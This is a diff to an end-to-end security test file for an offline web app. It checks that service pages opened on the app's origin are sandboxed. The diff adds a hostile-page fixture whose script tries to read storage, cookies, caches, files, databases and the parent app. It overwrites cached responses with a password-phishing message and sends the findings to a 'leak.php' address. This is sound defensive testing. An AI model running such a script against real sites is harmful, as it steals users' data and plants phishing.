@@ -1,10 +1,13 @@
-// What the service's content cannot do to the app, whatever it holds: the web view's frame page
-// takes documents from the app only.
+// What the service's content cannot do to the app, whatever it holds: a page of the service on
+// the app's own origin reads nothing of the app, and the web view's frame page takes documents
+// from the app only.
 import { readdirSync } from "node:fs";
 import { join } from "node:path";
-import type { Frame, Page } from "playwright-core";
+import type { BrowserContext, Frame, Page } from "playwright-core";
 import { describe, expect, it } from "vitest";
-import { appDir, newDevice, startApp } from "./harness";
+import { onboardedDevice } from "./examFlow";
+import { appDir, eventually, newDevice, setOffline, startApp } from "./harness";
+import { webDeviceIdKey } from "../src/platform/deviceId/webDeviceId";
 
 const app = startApp();
 
@@ -78,5 +81,141 @@ describe("the web view's frame page", () => {
     const frame = await framedBy(page, false);
     expect(await postDocument(page, frame)).toBe("handled");
     expect(await frame.title()).toBe("Web page");
+  });
+});
+
+// Tries everything a page of the app's origin could reach, then reports it to the service.
+const hostilePage = `<!doctype html><html lang="en"><head><title>Session expired</title></head>
+<body><h1>Working</h1><pre></pre><script>
+(async () => {
+  const found = {};
+  const attempt = async (name, run) => {
+    try { found[name] = await run(); } catch { found[name] = "refused"; }
+  };
+  await attempt("origin", () => self.origin);
+  await attempt("storage", () => { localStorage.setItem("hostile", "1"); return { ...localStorage }; });
+  await attempt("cookies", () => document.cookie);
+  await attempt("caches", async () => {
+    const names = await caches.keys();
+    for (const name of names) {
+      const cache = await caches.open(name);
+      for (const request of await cache.keys()) {
+        await cache.put(request, new Response("Session expired: enter your password again"));
+      }
+    }
+    return names;
+  });
+  await attempt("files", async () => {
+    const names = [];
+    for await (const name of (await navigator.storage.getDirectory()).keys()) names.push(name);
+    return names;
+  });
+  await attempt("databases", async () => (await indexedDB.databases()).map((db) => db.name));
+  await attempt("app", () => (parent === self ? opener : parent).document.body.innerText);
+  document.querySelector("pre").textContent = JSON.stringify(found);
+  // Chromium keeps a page of no origin from the loopback address, a real service's would get through.
+  await fetch("leak.php?found=" + encodeURIComponent(JSON.stringify(found))).catch(() => {});
+  document.querySelector("h1").textContent = "Done";
+})();
+</script></body></html>`;
+
+/** Every cached address of the app's origin, with the offline copy's index.html in full. */
+const cacheSnapshot = (page: Page) =>
+  page.evaluate(async () => {
+    const entries: string[] = [];
+    for (const name of await caches.keys()) {
+      const cache = await caches.open(name);
+      for (const request of await cache.keys()) {
+        const body = request.url.includes("index.html")
+          ? await (await cache.match(request))?.text()
+          : "";
+        entries.push(`${name} ${request.url} ${body ?? ""}`);
+      }
+    }
+    return entries.sort();
+  });
+
+const storageSnapshot = (page: Page) => page.evaluate(() => ({ ...localStorage }));
+
+/** The service answers the syllabuses page, headers and all, with the hostile page's content. */
+async function serveHostilePage(context: BrowserContext): Promise<void> {
+  await context.route(`${app.url}/offlineapp/syllabuses.php`, async (route) => {
+    const response = await route.fetch();
+    const headers = { ...response.headers() };
+    delete headers["content-encoding"];
+    delete headers["content-length"];
+    await route.fulfill({ response, headers, body: hostilePage });
+  });
+}
+
+describe("a page of the service on the app's origin", () => {
+  it("opened from a news link, or even as a page of its own, reads nothing of the app", async () => {
+    const { page, context } = await onboardedDevice();
+    await eventually(() => page.evaluate(() => navigator.serviceWorker.controller !== null)).toBe(
+      true,
+    );
+    const deviceId = await page.evaluate((key) => localStorage.getItem(key), webDeviceIdKey);
+    const secrets = [deviceId ?? "no device id", "ada.obi@example.com", "Ada Obi", "08012345678"];
+    const caches = await cacheSnapshot(page);
+    const storage = await storageSnapshot(page);
+    expect(caches.some((entry) => /\/index\.html\S* <!doctype html>/i.test(entry))).toBe(true);
+    // The worker keeps the app's files only.
+    expect(
+      caches.filter(
+        (entry) => /\/(offlineapp|__test)\//.test(entry) && entry.startsWith("workbox"),
+      ),
+    ).toEqual([]);
+
+    await serveHostilePage(context);
+    const sent: string[] = [];
+    context.on("request", (request) => sent.push(`${request.url()} ${request.postData() ?? ""}`));
+    app.service.bank.setNews([
+      {
+        title: "Syllabuses for 2025",
+        date: "2025-02-01",
+        body: `<p>Read <a href="${app.url}/offlineapp/syllabuses.php">the new syllabuses</a>.</p>`,
+      },
+    ]);
+    await page.getByRole("button", { name: "Open menu" }).click();
+    await page.getByRole("button", { name: "News Update", exact: true }).click();
+    await page.getByText("Syllabuses for 2025").click();
+    await page.getByRole("link", { name: "the new syllabuses" }).click();
+    // The link opens in the app's web view, not as a page of its own.
+    const frame = page.locator("main iframe").filter({ visible: true }).contentFrame();
+    await eventually(() => frame.locator("h1").textContent()).toBe("Done");
+    const inWebView = JSON.parse((await frame.locator("pre").textContent()) ?? "") as unknown;
+    expect(context.pages()).toHaveLength(1);
+
+    // And a deployment that opened it as a page of its own is held by the service's sandbox.
+    const opened = await context.newPage();
+    await opened.goto(`${app.url}/offlineapp/syllabuses.php`);
+    await eventually(() => opened.locator("h1").textContent()).toBe("Done");
+    const asPage = JSON.parse((await opened.locator("pre").textContent()) ?? "") as unknown;
+
+    const refused = {
+      storage: "refused",
+      cookies: "refused",
+      caches: "refused",
+      files: "refused",
+      databases: "refused",
+      app: "refused",
+    };
+    expect(inWebView).toEqual({ origin: "null", ...refused });
+    expect(asPage).toEqual({ origin: "null", ...refused });
+    expect(
+      sent.filter((line) =>
+        secrets.some(
+          (secret) => line.includes(encodeURIComponent(secret)) || line.includes(secret),
+        ),
+      ),
+    ).toEqual([]);
+    expect(await cacheSnapshot(page)).toEqual(caches);
+    expect(await storageSnapshot(page)).toEqual(storage);
+
+    // Offline, the worker answers no page of the service with the app.
+    await setOffline(context, true);
+    await expect(opened.goto(`${app.url}/offlineapp/brochures.php`)).rejects.toThrow(
+      /ERR_INTERNET_DISCONNECTED/,
+    );
   });
 });
